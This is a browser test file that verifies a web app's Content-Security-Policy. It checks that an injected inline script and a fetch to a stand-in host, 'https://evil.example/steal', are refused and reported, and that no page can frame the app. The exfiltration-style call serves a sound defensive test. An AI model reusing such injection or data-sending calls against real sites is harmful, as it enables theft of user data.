// The Content-Security-Policy as a browser applies it: the app runs under it (every browser test
// fails on a violation), what it forbids is refused and reported, and no page may frame the app.
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { startE2E, waitForTop } from './harness'
import type { E2E } from './harness'

let e2e: E2E
beforeAll(async () => {
  e2e = await startE2E()
})
afterAll(async () => {
  await e2e?.close()
})

/** Takes the violations reported since `from`, so that the suite's own check sees none. */
function takeViolations(from: number): string[] {
  return e2e.policyViolations.splice(from)
}

describe('the policy in the browser', () => {
  it('runs the app with its inline preload, and refuses a script or a call it does not name', async () => {
    const { page } = await e2e.open()
    await waitForTop(page, 'pages/home/home')
    // The preload (inline, allowed by its hash) asked for the home page's chunks.
    expect(await page.locator('link[rel="modulepreload"]').count()).toBeGreaterThan(0)
    expect(e2e.policyViolations).toEqual([])

    const from = e2e.policyViolations.length
    const outcome = await page.evaluate(async () => {
      const script = document.createElement('script')
      script.textContent = 'window.injected = true'
      document.head.append(script)
      const call = await fetch('https://evil.example/steal').then(
        () => 'sent',
        () => 'refused',
      )
      return { injected: (window as { injected?: boolean }).injected === true, call }
    })
    expect(outcome).toEqual({ injected: false, call: 'refused' })
    await expect.poll(() => e2e.policyViolations.length).toBeGreaterThanOrEqual(from + 2)
    const refused = takeViolations(from).join('\n')
    expect(refused).toMatch(/script-src/)
    expect(refused).toMatch(/connect-src/)
  })

  it('lets no page frame the app', async () => {
    const { context } = await e2e.open()
    // A page of no policy of its own tries to show the app in a frame.
    const page = await context.newPage()
    const from = e2e.policyViolations.length
    await page.setContent(`<iframe title="app" src="${e2e.server.base}/"></iframe>`)
    await expect.poll(() => e2e.policyViolations.length).toBeGreaterThan(from)
    expect(takeViolations(from).join('\n')).toMatch(/frame-ancestors 'none'/)
    // The frame never shows the app: the browser put its error page there instead.
    expect(page.frames().filter((f) => f.url().startsWith(e2e.server.base))).toEqual([])
  })
})
